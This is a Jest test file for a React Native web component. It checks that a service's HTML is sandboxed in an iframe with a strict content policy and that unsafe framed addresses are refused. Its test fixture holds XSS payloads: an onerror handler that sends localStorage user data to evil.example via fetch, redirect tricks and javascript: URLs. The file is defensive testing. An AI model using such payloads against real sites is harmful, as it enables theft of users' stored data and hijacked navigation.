/**
 * @jest-environment jsdom
 */
// The browser's frames: the service's HTML gets no origin of the app's, runs nothing, goes nowhere
// and may load only the service's media; a framed page keeps its own origin unless that is the app's.
import { render } from '@testing-library/react-native';
import type { ReactTestInstance } from 'react-test-renderer';

import {
  FramedPageView,
  HTML_PAGE_SANDBOX,
  HtmlPageView,
  pageSandbox,
  WebPageView,
} from './index.web';

const MEDIA = ['http://127.0.0.1:4000/site/', 'https://media.example/m/'];
const HOSTILE =
  '<img src="x" onerror="fetch(\'https://evil.example/?k=\'+localStorage.getItem(\'@user\'))">' +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
  '<a href="https://evil.example/" target="_top">Go</a>' +
  '<script>top.location = "https://evil.example/"</script>';

function frameOf(ui: React.ReactElement): ReactTestInstance {
  const { UNSAFE_getByType } = render(ui);
  return UNSAFE_getByType('iframe' as unknown as React.ComponentType);
}

describe('a page of the service in the browser', () => {
  const frame = frameOf(
    <HtmlPageView
      html={HOSTILE}
      mediaOrigins={MEDIA}
      pageStyle="body{padding:8px}"
      title="Page 1"
    />,
  );
  const document: string = frame.props.srcDoc;

  it('is sandboxed with no token: an opaque origin, no script, no forms, no windows, no top navigation', () => {
    expect(HTML_PAGE_SANDBOX).toBe('');
    expect(frame.props.sandbox).toBe('');
    expect(frame.props.referrerPolicy).toBe('no-referrer');
  });

  it('carries its policy before anything of the page', () => {
    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]*)">/.exec(document);
    expect(policy).not.toBeNull();
    expect(document.indexOf(policy![0])).toBeLessThan(document.indexOf('<body>'));
    const directives = Object.fromEntries(
      policy![1].split('; ').map((directive) => {
        const [name, ...values] = directive.split(' ');
        return [name, values.join(' ')];
      }),
    );
    expect(directives).toMatchObject({
      'default-src': "'none'",
      'img-src': 'http://127.0.0.1:4000 https://media.example',
      'media-src': 'http://127.0.0.1:4000 https://media.example',
      'script-src': "'none'",
      'connect-src': "'none'",
      'frame-src': "'none'",
      'form-action': "'none'",
      'base-uri': "'none'",
    });
  });

  it.each([
    ['the event handler', /onerror|localStorage/],
    ['the refresh', /refresh/],
    ['the top-window link target', /target=/],
    ['the script', /<script|top\.location/],
  ])('holds nothing of %s', (_name, leftover) => {
    expect(document.slice(document.indexOf('<body>'))).not.toMatch(leftover);
  });

  it('keeps our own styling', () => {
    expect(document).toContain('<style>body{padding:8px}</style>');
  });
});

describe('the sandbox of a framed web page', () => {
  it.each([
    [
      'a page of another origin keeps its own',
      'https://games.example/1/',
      'allow-scripts allow-same-origin',
    ],
    ['a page of the app origin gets none', 'http://localhost/evil.html', 'allow-scripts'],
    ['a script address gets none', 'javascript:alert(1)', 'allow-scripts'],
  ])('%s', (_name, address, sandbox) => {
    expect(pageSandbox(address, ['allow-scripts'], 'http://localhost')).toBe(sandbox);
  });

  it('frames a game on its own address with no forms, windows or top navigation', () => {
    const frame = frameOf(
      <FramedPageView
        address="https://games.example/play/1/"
        allowedOrigins={['https://games.example']}
        title="Game"
      />,
    );
    expect(frame.props.src).toBe('https://games.example/play/1/');
    expect(frame.props.sandbox.split(' ').sort()).toEqual(['allow-same-origin', 'allow-scripts']);
  });

  it.each([
    ['a page of another origin', 'https://evil.example/play/1/'],
    ['a script address', 'javascript:alert(1)'],
  ])('opens nothing for %s', (_name, address) => {
    const { toJSON } = render(
      <FramedPageView address={address} allowedOrigins={['https://games.example']} title="Game" />,
    );
    expect(toJSON()).toBeNull();
  });

  it('never opens a script address in the in-app browser', () => {
    const { toJSON } = render(<WebPageView source={{ uri: 'javascript:alert(1)' }} title="Page" />);
    expect(toJSON()).toBeNull();
  });
});
